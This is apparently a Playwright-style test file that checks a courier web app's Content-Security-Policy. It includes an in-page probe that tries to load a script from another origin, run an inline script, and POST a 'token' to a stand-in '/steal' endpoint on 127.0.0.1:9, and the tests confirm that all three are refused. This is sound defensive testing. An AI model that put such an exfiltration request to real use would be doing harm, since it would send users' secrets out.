import { redisGet } from '../test/redisProbe';
import { startCourierDay, type CourierDay } from './support/courierDay';
import { goOnline, logIn, openApp } from './support/steps';

/**
 * Runs in the page (as text, so that no compiled helper is missing there): what its policy did
 * with a script of another origin, an inline script and a request to another origin.
 */
const tryForeignScriptAndRequest = `(async () => {
  const refused = [];
  document.addEventListener('securitypolicyviolation', (event) =>
    refused.push(event.effectiveDirective),
  );
  const script = document.createElement('script');
  script.src = 'http://127.0.0.1:9/injected.js';
  const scriptEnded = new Promise((resolve) => {
    script.onerror = resolve;
    script.onload = resolve;
  });
  document.head.append(script);
  await scriptEnded;
  let sent = true;
  try {
    await fetch('http://127.0.0.1:9/steal', { method: 'POST', body: 'token' });
  } catch {
    sent = false;
  }
  const inline = document.createElement('script');
  inline.textContent = 'window.__inlineRan = true;';
  document.head.append(inline);
  await new Promise((resolve) => setTimeout(resolve, 100));
  return {
    refused: [...new Set(refused)].sort(),
    sent,
    inlineRan: window.__inlineRan === true,
  };
})()`;

describe('the web build’s Content-Security-Policy', () => {
  let day: CourierDay;

  beforeAll(async () => {
    day = await startCourierDay('security-policy');
    await openApp(day.page);
  });
  afterAll(() => day?.close());

  test('is in the page, naming the configured addresses', async () => {
    const policy = await day.page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    const { sandbox } = day;
    const { host, port } = sandbox.channel;
    expect(policy).toContain(
      `connect-src 'self' ${new URL(sandbox.apiUrl).origin} ws://${host}:${port} ${sandbox.tunnelUrl}`,
    );
  });

  test('refuses a script of another origin, an inline script and a request elsewhere', async () => {
    const outcome = await day.page.evaluate(tryForeignScriptAndRequest);
    expect(outcome).toEqual({
      refused: ['connect-src', 'script-src-elem'],
      sent: false,
      inlineRan: false,
    });
    // Those refusals were the test's own.
    day.pageErrors.length = 0;
  });

  test('lets the app log in, go online and reach the channel and Redis', async () => {
    const { page, redis } = day;
    await day.context.setGeolocation({ latitude: 38.7223, longitude: -9.1393 });
    await logIn(page);
    await goOnline(page);
    const deadline = Date.now() + 10_000;
    while ((await redisGet(redis, 'dg-42')) === null && Date.now() < deadline) {
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
    expect(await redisGet(redis, 'dg-42')).not.toBeNull();
  });

  test('the page raised no uncaught error and broke no rule of its policy', () => {
    expect(day.pageErrors).toEqual([]);
  });
});
